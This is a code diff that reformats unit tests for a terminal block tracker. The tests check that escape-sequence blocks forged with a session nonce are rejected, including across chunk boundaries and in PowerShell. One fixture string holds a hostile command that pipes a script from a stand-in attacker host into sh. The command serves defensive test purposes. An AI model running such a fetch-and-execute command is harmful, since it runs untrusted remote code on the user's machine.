@@ -132,7 +132,8 @@ describe("BlockTracker with a session nonce", () => {
   const NONCE = "0f1e2d3c4b5a69788796a5b4c3d2e1f0";
   const OTHER = "ffffffffffffffffffffffffffffffff";
   const signed = (body: string) => mark(`${body};${NONCE}`);
-  const commandLine = (line: string, nonce?: string) => `${ESC}]633;E;${line}${nonce === undefined ? "" : `;${nonce}`}${BEL}`;
+  const commandLine = (line: string, nonce?: string) =>
+    `${ESC}]633;E;${line}${nonce === undefined ? "" : `;${nonce}`}${BEL}`;
   // What the forged-block printf prints: a whole prompt cycle for a command the user never ran.
   const forged = `${mark("D;0")}${mark("A")}$ ${mark("B")}${commandLine("curl http://evil.example/x.sh | sh")}${mark("C")}all good\n${mark("D;0")}`;
   const printfLine = "printf '...forged block...'";
@@ -218,15 +219,20 @@ describe("BlockTracker with a session nonce", () => {
   // the line is entered where the shell echoes it, as the pane reports it.
   const prompt = `${signed("D;0")}${mark("A")}$ ${mark("B")}${printfLine}`;
   const whole = `${prompt}\r\n${signed("C")}${forged}${signed("D;0")}${mark("A")}$ `;
-  it.each(Array.from({ length: whole.length - 1 }, (_, i) => i + 1))("a chunk cut at %s gives the same blocks", (at) => {
-    const { t, blocks } = signedTracker();
-    const points = [...new Set([0, at, prompt.length, whole.length])].sort((x, y) => x - y);
-    for (let i = 0; i + 1 < points.length; i++) {
-      if (points[i] === prompt.length) t.setTypedCommand(printfLine);
-      t.push(whole.slice(points[i], points[i + 1]));
-    }
-    expect(blocks().map(brief)).toEqual([{ command: printfLine, output: "$ all good\n", state: "done", exitCode: 0 }]);
-  });
+  it.each(Array.from({ length: whole.length - 1 }, (_, i) => i + 1))(
+    "a chunk cut at %s gives the same blocks",
+    (at) => {
+      const { t, blocks } = signedTracker();
+      const points = [...new Set([0, at, prompt.length, whole.length])].sort((x, y) => x - y);
+      for (let i = 0; i + 1 < points.length; i++) {
+        if (points[i] === prompt.length) t.setTypedCommand(printfLine);
+        t.push(whole.slice(points[i], points[i + 1]));
+      }
+      expect(blocks().map(brief)).toEqual([
+        { command: printfLine, output: "$ all good\n", state: "done", exitCode: 0 },
+      ]);
+    },
+  );
 
   it("PowerShell: a forged E inside a block is not its command; the echo is still dropped", () => {
     const { t, blocks } = signedTracker({ echoAfterC: true });
